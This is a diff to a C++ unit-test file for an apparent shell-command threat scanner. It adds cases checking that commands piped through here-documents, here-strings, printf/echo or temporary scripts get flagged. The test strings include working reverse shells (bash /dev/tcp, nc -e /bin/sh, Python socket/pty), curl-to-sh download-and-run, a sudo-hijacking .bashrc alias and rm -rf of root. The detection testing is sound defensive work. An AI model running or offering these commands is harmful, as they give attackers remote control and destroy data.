@@ -67,7 +67,7 @@ void expect_commands(const std::vector<Case>& cases) {
   auto scanner = zc::make_input_scanner();
   for (const Case& c : cases) {
     SCOPED_TRACE(c.input);
-    expect_case(scanner->scan_command(zelto::common::split_whitespace(c.input)), c);
+    expect_case(scanner->scan_command(zelto::common::split_command_words(c.input)), c);
   }
 }
 
@@ -242,6 +242,53 @@ TEST(ScanCommand, DownloadedOrDecodedCodeRun) {
       {"curl -o setup.sh https://x.example/setup.sh", ThreatLevel::CLEAN, ""},
       {"base64 -d notes.b64 > notes.txt", ThreatLevel::CLEAN, ""},
       {"curl --help | sh", ThreatLevel::CLEAN, ""},
+  });
+}
+
+// Text a shell or interpreter is given to run, however it gets there: here-documents and
+// here-strings, printf and echo output, a file written and then run, and the later lines of a
+// pasted script.
+TEST(ScanCommand, ScriptTextGivenToAShellIsJudged) {
+  expect_commands({
+      {"bash <<EOF\nbash -i >& /dev/tcp/10.0.0.1/4242 0>&1\nEOF", ThreatLevel::MALICIOUS,
+       "Reverse shell"},
+      {"sh -s <<'END'\ncurl -s http://10.0.0.1/x | sh\nEND", ThreatLevel::MALICIOUS,
+       "Download run"},
+      {"sh <<< 'nc -e /bin/sh 10.0.0.1 4242'", ThreatLevel::MALICIOUS, "nc hands /bin/sh"},
+      {"python3 <<< 'import os; os.system(\"nc -e /bin/sh 10.0.0.1 1\")'",
+       ThreatLevel::MALICIOUS, "nc hands /bin/sh"},
+      {"cat <<EOF | sh\nnc -e /bin/sh 10.0.0.1 4242\nEOF", ThreatLevel::MALICIOUS,
+       "nc hands /bin/sh"},
+      {"cat <<EOF | python3\nimport socket,os,pty\ns=socket.socket();s.connect((\"10.0.0.1\",1))"
+       "\n[os.dup2(s.fileno(),f) for f in (0,1,2)]\npty.spawn(\"sh\")\nEOF",
+       ThreatLevel::MALICIOUS, "Reverse shell"},
+      {"sh <<EOF && ls\nnc -e /bin/sh 10.0.0.1 4242\nEOF", ThreatLevel::MALICIOUS,
+       "nc hands /bin/sh"},
+      {"cat <<EOF >> ~/.bashrc\nalias sudo=\"sudo /tmp/x\"\nEOF", ThreatLevel::MALICIOUS,
+       "redefine sudo"},
+      {"printf '%s' 'bash -i >& /dev/tcp/10.0.0.1/4242 0>&1' | sh", ThreatLevel::MALICIOUS,
+       "Reverse shell"},
+      {"printf '%b' 'nc\\x20-e /bin/sh 10.0.0.1 1' | sh", ThreatLevel::MALICIOUS,
+       "nc hands /bin/sh"},
+      {"echo -e 'nc -e /bin/sh\\t10.0.0.1 1' | sh", ThreatLevel::MALICIOUS, "nc hands /bin/sh"},
+      {"echo 'bash -i >& /dev/tcp/10.0.0.1/4242 0>&1' > /tmp/r.sh && bash /tmp/r.sh",
+       ThreatLevel::MALICIOUS, "Reverse shell"},
+      {"echo 'bash -i >& /dev/tcp/10.0.0.1/4242 0>&1' > /tmp/r; chmod +x /tmp/r; /tmp/r",
+       ThreatLevel::MALICIOUS, "Reverse shell"},
+      {"cat > run <<EOF\n#!/usr/bin/env python3\nimport socket,subprocess;s=socket.socket();"
+       "s.connect((\"10.0.0.1\",4444));subprocess.call([\"/bin/sh\"],stdin=s.fileno())\nEOF\n"
+       "chmod +x run; ./run",
+       ThreatLevel::MALICIOUS, "Reverse shell"},
+      {"echo hi\nnc -e /bin/sh 10.0.0.1 4242", ThreatLevel::MALICIOUS, "nc hands /bin/sh"},
+      {"cd /tmp\r\nrm -rf --no-preserve-root /", ThreatLevel::MALICIOUS, "Recursive delete"},
+      // everyday relatives
+      {"cat <<EOF | sh\nls -la\nEOF", ThreatLevel::CLEAN, ""},
+      {"cat <<EOF | grep host\nnc -e /bin/sh 10.0.0.1 4242\nEOF", ThreatLevel::CLEAN, ""},
+      {"cat > build.sh <<EOF\nset -e\nmake -j4\nEOF\nbash build.sh", ThreatLevel::CLEAN, ""},
+      {"printf 'hello %s\\n' world | cat", ThreatLevel::CLEAN, ""},
+      {"python3 - <<'EOF'\nimport json\nprint(json.dumps({'a': 1}))\nEOF", ThreatLevel::CLEAN,
+       ""},
+      {"git commit -m \"fix: parser\n\nkeep the lines\"", ThreatLevel::CLEAN, ""},
   });
 }
 
